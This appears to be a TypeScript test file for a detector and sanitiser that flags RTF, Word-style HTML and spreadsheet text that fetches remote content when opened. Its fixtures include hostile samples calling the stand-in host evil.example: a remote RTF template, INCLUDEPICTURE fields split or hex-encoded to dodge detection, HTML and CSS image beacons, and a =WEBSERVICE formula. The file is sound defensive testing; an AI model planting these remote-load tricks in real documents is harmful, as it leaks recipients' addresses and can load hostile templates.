import { expect, test } from "vitest";
import { withoutLoading } from "./harmless-texts";
import { loadsAsText } from "./loading-texts";

const rtf = (body: string) => String.raw`{\rtf1\ansi{\*\template c:\\users\\Ren\'e9\\Normal.dotm}${body}\par}`;
const field = (code: string) => String.raw`{\field{\*\fldinst ${code}}{\fldrslt Shown}}`;
const picture = (address: string) => String.raw`{\sp{\sn wzName}{\sv Seal}}{\sp{\sn pibName}{\sv ${address}}}`;
const page = (body: string) =>
  `<!DOCTYPE html PUBLIC "-//W3C//DTD" "http://www.w3.org/TR/html4"><html xmlns:w="urn:w" xmlns="http://www.w3.org/TR/REC-html40">
<!--[if gte mso 9]><xml><w:WordDocument><w:View>Print</w:View></w:WordDocument></xml><![endif]-->${body}</html>`;

test.each([
  [
    false,
    "RTF with fields, links and a picture",
    rtf(field("AUTHOR") + field(String.raw`{\b HYPERLINK "https://court.example"}`) + picture("seal.png")),
  ],
  [
    false,
    "a page with links and its own pictures",
    page('<a href="https://court.example" class="x">See</a> https://court.example <img src="a_files/seal.png">'),
  ],
  [false, "plain words", "The rent is due on the first. See https://court.example"],
  [true, "RTF with another template", rtf(String.raw`{\*\template https://evil.example/t.dotm}`)],
  [true, "RTF with a linked picture", rtf(picture("https://evil.example/a.png"))],
  [true, "RTF with a field in pieces", rtf(field(String.raw`{\b INC}{\i LUDEPICTURE "https://evil.example/a.png"}`))],
  [true, "RTF with a field in other letters", rtf(field(String.raw`\'49NCLUDEPICTURE "https://evil.example/a.png"`))],
  [true, "RTF with a field that another one writes", rtf(field(field("QUOTE INCLUDEPICTURE")))],
  [true, "a page with a picture", page('<img src="&#104;ttps://evil.example/a.png">')],
  [true, "a page whose pictures lie elsewhere", page('<base href="//evil.example/"><img src="a.png">')],
  [true, "a page with a style", page("<style>p { background: url(https://evil.example/a.png) }</style>")],
  [true, "a page whose style has no end", "<style>p { background: url(https://evil.example/a.png) }"],
  [
    true,
    "a link with a picture",
    page('<a href="https://court.example" style="background: url(https://evil.example/a)">See</a>'),
  ],
  [true, "rows that ask an address", '=WEBSERVICE("https://evil.example")'],
  [true, "no text at all", "\x01\x02\0"],
])("says %s of %s, and nothing once it is made harmless", (isLoading, _, text) => {
  const bytes = Buffer.from(text, "latin1");
  expect(loadsAsText(bytes)).toBe(isLoading);
  const harmless = withoutLoading("Motion.xls", bytes) ?? bytes;
  if (!text.includes("\0")) expect(loadsAsText(harmless)).toBe(false);
});

test("tells in time of a text that begins something again and again", () => {
  const begun = ["<style ", "<!--", "<", "<!doctype", 'xmlns="', "<!-- saved from url=", "LINK ", "<a href=", 'href="'];
  const start = performance.now();
  for (const words of begun) loadsAsText(Buffer.from(`<p><a ${words.repeat(100_000)}`));
  expect(performance.now() - start).toBeLessThan(10_000);
});
